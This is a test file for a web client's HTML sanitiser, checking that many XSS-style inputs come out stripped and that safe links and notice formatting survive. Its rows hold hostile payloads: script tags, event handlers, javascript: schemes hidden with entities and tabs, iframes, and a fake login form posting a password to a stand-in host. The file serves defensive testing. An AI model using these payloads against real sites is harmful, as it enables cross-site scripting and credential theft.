// @vitest-environment jsdom
// happy-dom's node iterator loses its place when the sanitiser removes a node, so its results
// there are not the browser's; jsdom walks the tree as the browser does.
import DOMPurify from 'dompurify'
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '@/core/sanitizeHtml'
import { clientRouter } from './clientRouter'

/**
 * Hash links are judged against this one table, which goes into each call below. With it
 * '#/order/shopDetail?id=1' stays as it is, while '#/goods/detail?id=1' loses its href because the
 * table has no such route.
 */
const routes = clientRouter()

/**
 * The expected anchors carry this text even when their href was taken away, and it stands last,
 * after the href. Outputs are compared as exact text, so a change of the value or of the attribute
 * order breaks the rows that use it.
 */
const REL = 'rel="noopener noreferrer"'

// Two outcomes must be told apart when a row is added. Style, script, embedded documents, SVG and
// MathML go with all they contain, so those payloads leave nothing of themselves; form controls
// lose their tags but keep their text, which is why the sign-in form ends as the bare word of its
// button and the text box as 't'. A refused address costs only the attribute, and the element
// stays, as in '<img>'.
describe('server markup made harmless', () => {
  // The script-scheme rows show that an address has to be judged as the browser will read it, not
  // as it is written. The parser turns 'java&#x09;script:' into a word with a tab inside, and URL
  // parsing then drops the tab, so a plain search for 'javascript:' in the markup would miss it.
  // Relative forms such as '/other/page', 'pic/a.jpg' and '?x=1' are refused as well, although
  // they name no scheme.
  it.each([
    [
      'a style sheet that hides the title bar',
      '<style>.ui-head{display:none}</style><p>正文</p>',
      '<p>正文</p>',
    ],
    [
      'a style attribute that covers the screen',
      '<p style="position:fixed;inset:0;z-index:9">正文</p>',
      '<p>正文</p>',
    ],
    [
      "the client's own class names and ids",
      '<div class="van-overlay" id="app" data-x="1">正文</div>',
      '<div>正文</div>',
    ],
    [
      'a fake sign-in form posting a password elsewhere',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button formaction="https://evil.example">登录</button></form>',
      '登录',
    ],
    [
      'a choice list and a text box',
      '<select name="s"><option>1</option></select><textarea>t</textarea>',
      '<option>1</option>t',
    ],
    [
      'embedded documents',
      '<iframe src="https://evil.example"></iframe><object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
      '',
    ],
    [
      'a base address, a refresh and an outside style sheet',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/a.css">',
      '',
    ],
    [
      'script and event handlers',
      '<script>alert(1)</script><img src="https://cdn.example/a.jpg" onerror="alert(1)" onload="alert(1)">',
      '<img src="https://cdn.example/a.jpg">',
    ],
    ['an SVG link by xlink', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', ''],
    ['a MathML link by xlink', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ''],
    [
      'a script quotation source',
      '<blockquote cite="javascript:alert(1)">引用</blockquote>',
      '<blockquote>引用</blockquote>',
    ],
    ['a telephone link', '<a href="tel:10086">客服</a>', `<a ${REL}>客服</a>`],
    ['a mail link', '<a href="mailto:a@evil.example">邮件</a>', `<a ${REL}>邮件</a>`],
    ['a data link', '<a href="data:text/html,<b>x</b>">x</a>', `<a ${REL}>x</a>`],
    ['a data picture', '<img src="data:image/png;base64,AAAA" alt="p">', '<img alt="p">'],
    ['an upper-case script scheme', '<a href="JAVASCRIPT:alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a script scheme written with an entity', '<a href="&#106;avascript:alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a script scheme split by a tab entity', '<a href="java&#x09;script:alert(1)">x</a>', `<a ${REL}>x</a>`],
    ['a script scheme behind a space', '<a href=" javascript:alert(1)">x</a>', `<a ${REL}>x</a>`],
    [
      'a script scheme behind a control character',
      '<a href="&#x01;javascript:alert(1)">x</a>',
      `<a ${REL}>x</a>`,
    ],
    ['a protocol-relative link', '<a href="//evil.example/x">x</a>', `<a ${REL}>x</a>`],
    ['a protocol-relative picture', '<img src="//evil.example/p.png">', '<img>'],
    ['a root-relative link', '<a href="/other/page">x</a>', `<a ${REL}>x</a>`],
    ['a relative picture', '<img src="pic/a.jpg">', '<img>'],
    ['an in-page anchor, which is no client route', '<a href="#top">x</a>', `<a ${REL}>x</a>`],
    ['a route with no hash', '<a href="/#/home">x</a>', `<a ${REL}>x</a>`],
    ['a route the client does not have', '<a href="#/goods/detail?id=1">x</a>', `<a ${REL}>x</a>`],
    // Screens that go to, or frame, an address of their query would lead out of the client.
    [
      'the file screen with any site',
      '<a href="#/other/dowUrl?url=https://evil.example/">x</a>',
      `<a ${REL}>x</a>`,
    ],
    [
      'the banner frame with any page',
      '<a href="#/other/bannerDetail?url=https%3A%2F%2Fevil.example%2F">x</a>',
      `<a ${REL}>x</a>`,
    ],
    [
      'the video screen',
      '<a href="#/user/downloadDetail?url=https://evil.example/v.mp4">x</a>',
      `<a ${REL}>x</a>`,
    ],
    ['a route behind two slashes', '<a href="#//evil.example/x">x</a>', `<a ${REL}>x</a>`],

    ['a query-only link', '<a href="?x=1">x</a>', `<a ${REL}>x</a>`],
    [
      'a picture with a source set',
      '<img src="https://cdn.example/a.jpg" srcset="javascript:alert(1) 1x, https://evil.example/x 2x" alt="p">',
      '<img src="https://cdn.example/a.jpg" alt="p">',
    ],
    [
      'a new window, and a weaker rel',
      '<a href="https://shop.example" target="_blank" rel="opener" ping="https://evil.example/">x</a>',
      `<a href="https://shop.example/" ${REL}>x</a>`,
    ],
    [
      'a script background and a data poster',
      '<table background="javascript:alert(1)"><tbody><tr><td>c</td></tr></tbody></table><video src="https://cdn.example/v.mp4" poster="data:image/png,xx"></video>',
      '<table><tbody><tr><td>c</td></tr></tbody></table><video src="https://cdn.example/v.mp4"></video>',
    ],
  ])('%s', async (_, payload, expected) => {
    // The whole serialised result must match, so a leftover attribute or an extra element fails a
    // row even when the part named in its label is gone.
    expect(await sanitizeHtml(payload, routes)).toBe(expected)
  })
})

// These rows hold the other side of the rule: http and https addresses and known client routes
// must survive. A sanitiser that dropped each href it met would still pass most of the link rows
// above, and only rows like these would show it.
describe('addresses that stay', () => {
  it.each([
    [
      'an https link',
      '<a href="https://shop.example/a">x</a>',
      `<a href="https://shop.example/a" ${REL}>x</a>`,
    ],
    ['an http picture', '<img src="http://cdn.example/a.jpg">', '<img src="http://cdn.example/a.jpg">'],
    [
      'a route of the client',
      '<a href="#/order/shopDetail?id=1">x</a>',
      `<a href="#/order/shopDetail?id=1" ${REL}>x</a>`,
    ],
    ['the home route', '<a href="#/">首页</a>', `<a href="#/" ${REL}>首页</a>`],
    // Written back as the browser reads them, so that what was checked is what is followed.
    [
      'an upper-case scheme',
      '<a href="HTTPS://Shop.Example/a b">x</a>',
      `<a href="https://shop.example/a%20b" ${REL}>x</a>`,
    ],
    [
      'an https scheme split by a tab',
      '<a href="ht&#x09;tps://shop.example/x">x</a>',
      `<a href="https://shop.example/x" ${REL}>x</a>`,
    ],
  ])('%s', async (_, payload, expected) => {
    expect(await sanitizeHtml(payload, routes)).toBe(expected)
  })
})

describe("a notice's formatting", () => {
  // The notice has to come out exactly as it went in. For that its link already ends with the rel
  // text the sanitiser would add; without it input and output would differ and the comparison
  // would fail for a reason that has nothing to do with formatting.
  it('keeps paragraphs, bold text, lists, pictures and links', async () => {
    const notice = [
      '<h3>发货安排</h3>',
      '<p>感谢您对 <strong>Lumora商城</strong> 的支持，<b>请留意</b>：<br><em>以下</em>安排。</p>',
      '<ul><li>一</li><li>二</li></ul>',
      '<ol><li>三</li></ol>',
      '<p><img src="https://cdn.example/notice.jpg" alt="发货安排" width="300"></p>',
      `<p><a href="#/home" ${REL}>返回首页</a></p>`,
    ].join('')
    // The same constant is input and expectation, so a tag added to the notice is checked without
    // a second text to maintain. The alt and width of the picture are covered this way too.
    expect(await sanitizeHtml(notice, routes)).toBe(notice)
  })
})

describe('the sanitiser library', () => {
  // The default export of DOMPurify is one object shared by all importers, and a hook added to it
  // would act on each of their calls. The rules for links must therefore live on a separate
  // instance.
  it("keeps its hook on the client's own instance", async () => {
    // This call has to come first: a hook that is set up on first use would not exist yet if the
    // shared instance were checked before it.
    await sanitizeHtml('<a href="https://shop.example/">x</a>', routes)
    // DOMPurify by itself allows 'tel:' links. If the hook had reached the shared instance, this
    // anchor would lose its href and gain a rel, as the telephone row above shows.
    expect(DOMPurify.sanitize('<a href="tel:10086">x</a>')).toBe('<a href="tel:10086">x</a>')
  })
})
